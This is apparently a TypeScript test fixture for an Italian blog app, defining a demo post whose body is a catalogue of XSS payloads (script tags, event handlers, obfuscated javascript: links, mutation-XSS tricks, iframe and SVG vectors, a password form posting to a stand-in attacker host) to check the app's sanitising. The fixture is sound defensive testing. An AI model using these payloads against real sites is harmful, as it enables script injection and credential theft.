// Post 9000: a body full of the tricks that a compromised or careless site could send, so that the
// app's sanitising can be checked end to end. It is reachable only by its id.
import { indirizzoImmagine } from '../immagini.ts';
import { articolo, corpo, p } from './blocchi.ts';
import { CAT } from './categorie.ts';
import type { ArticoloDemo } from './tipi.ts';

/**
 * Keeps clear of 1200, the id of the newly published post, and of the 9101 to 9107 in ID_REALI.
 * The sets of demo posts must not share an id, since a post is looked up by it.
 */
export const ID_OSTILE = 9000;

/**
 * Built with an empty body first, because one of the traps below needs the address of this post's
 * cover, and that is known only once articolo has returned. The other fields are ordinary, so
 * whatever goes wrong when the post is shown comes from the body alone.
 */
const _base = articolo({
  id: ID_OSTILE,
  slug: 'prova-contenuto-ostile',
  data: '2026-12-01T12:00:00',
  titolo: 'Prova di contenuto ostile',
  categorie: [CAT.senzaCategoria],
  estratto: 'Un articolo di prova con contenuto pericoloso.',
  letture: 0,
  corpo: '',
});

/**
 * Goes into the image that carries both an onload and an onerror handler: with a picture that
 * loads it is onload that would run and leave 2, otherwise onerror would leave 1. The check is
 * needed because copertina may be null.
 */
const _copertina = _base.copertina ? indirizzoImmagine(_base.copertina.percorso) : '';

/**
 * The body must come after the spread, or the empty one of _base would win. Most traps that can
 * run write a number of their own into window.__xss, so the value found there names the last one
 * that ran: 5 is the plain javascript link, 9 the svg onload, 14 the image hidden in the math
 * element. Keep the numbers distinct when adding a trap. Some need a click, a focus or a pointer,
 * so loading the page alone does not try them. Plain sentences open and close the body, to show
 * that harmless text around the traps survives.
 */
export const articoloOstile: ArticoloDemo = {
  ..._base,
  corpo: corpo(
    p(
      'Questo articolo contiene solo trappole. Se leggi questa frase e nient&#8217;altro succede, va tutto bene.',
    ),
    '<script>window.__xss = (window.__xss || 0) + 1; alert("script");</script>',
    '<p>Testo con <script src="https://cattivo.example/x.js"></script> uno script esterno.</p>',
    `<p><img src="${_copertina}" onerror="window.__xss=1" onload="window.__xss=2" alt="immagine con gestori"></p>`,
    '<p><img src="x" onerror="window.__xss=3;alert(1)"></p>',
    '<p><img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIj48L3N2Zz4=" alt="svg in data"></p>',
    '<p><img src="https://tracciatore.example/pixel.gif?u=1" width="1" height="1" alt=""></p>',
    '<p><img srcset="javascript:window.__xss=4 1x" src="x" alt=""></p>',
    '<p><a href="javascript:window.__xss=5">link javascript</a> · <a href="JaVaScRiPt:alert(1)">maiuscole</a> · <a href="&#106;avascript:alert(1)">carattere codificato</a> · <a href="  javascript:alert(1)">con spazi</a> · <a href="java&#x09;script:alert(1)">con tab</a></p>',
    '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link data</a> · <a href="vbscript:msgbox(1)">link vbscript</a> · <a href="file:///etc/passwd">link file</a></p>',
    '<p><a href="https://altro-sito.example/pagina" target="_top">un sito esterno</a> · <a href="//cattivo.example/senza-schema">senza schema</a> · <a href="mailto:vassio@brevalo.example">email</a> · <a href="tel:+390000000000">telefono</a></p>',
    '<form action="https://cattivo.example/raccogli" method="post"><p>Password: <input type="password" name="p" autofocus onfocus="window.__xss=6"></p><button type="submit" formaction="javascript:alert(1)">Invia</button></form>',
    '<base href="https://cattivo.example/">',
    '<style>body { display: none !important; } * { background: url("https://tracciatore.example/css.gif") !important; }</style>',
    '<link rel="stylesheet" href="https://cattivo.example/stile.css">',
    '<meta http-equiv="refresh" content="0;url=https://cattivo.example/">',
    '<iframe srcdoc="<script>parent.__xss=7</script>"></iframe>',
    '<iframe src="javascript:parent.__xss=8"></iframe>',
    '<iframe src=""></iframe>',
    '<p><svg onload="window.__xss=9"><circle r="10"></circle></svg></p>',
    '<svg><script>window.__xss=10</script><a xlink:href="javascript:alert(1)"><text y="20">svg link</text></a></svg>',
    '<object data="data:text/html,<script>alert(1)</script>"></object>',
    '<embed src="javascript:alert(1)">',
    '<p style="width: expression(alert(1)); background-image: url(javascript:alert(1))">stile con expression</p>',
    '<div style="position: fixed; inset: 0; z-index: 99999; background: red">copertura a tutto schermo</div>',
    '<p><details open ontoggle="window.__xss=11"><summary>dettagli</summary>testo</details></p>',
    '<video><source onerror="window.__xss=12"></video><audio src="x" onerror="window.__xss=13"></audio>',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=14"></style></mglyph></table></mtext></math>',
    '<noscript><p title="</noscript><img src=x onerror=window.__xss=15>"></p></noscript>',
    '<p><button onclick="window.__xss=16">pulsante</button> <input type="image" src="x" onerror="window.__xss=17"></p>',
    '<p onmouseover="window.__xss=18" onclick="window.__xss=19">paragrafo con gestori</p>',
    '<p><a href="https://altro-sito.example/" onclick="window.__xss=20">link con onclick</a></p>',
    '<template><img src=x onerror="window.__xss=21"></template>',
    '<p>Fine delle trappole.</p>',
  ),
};
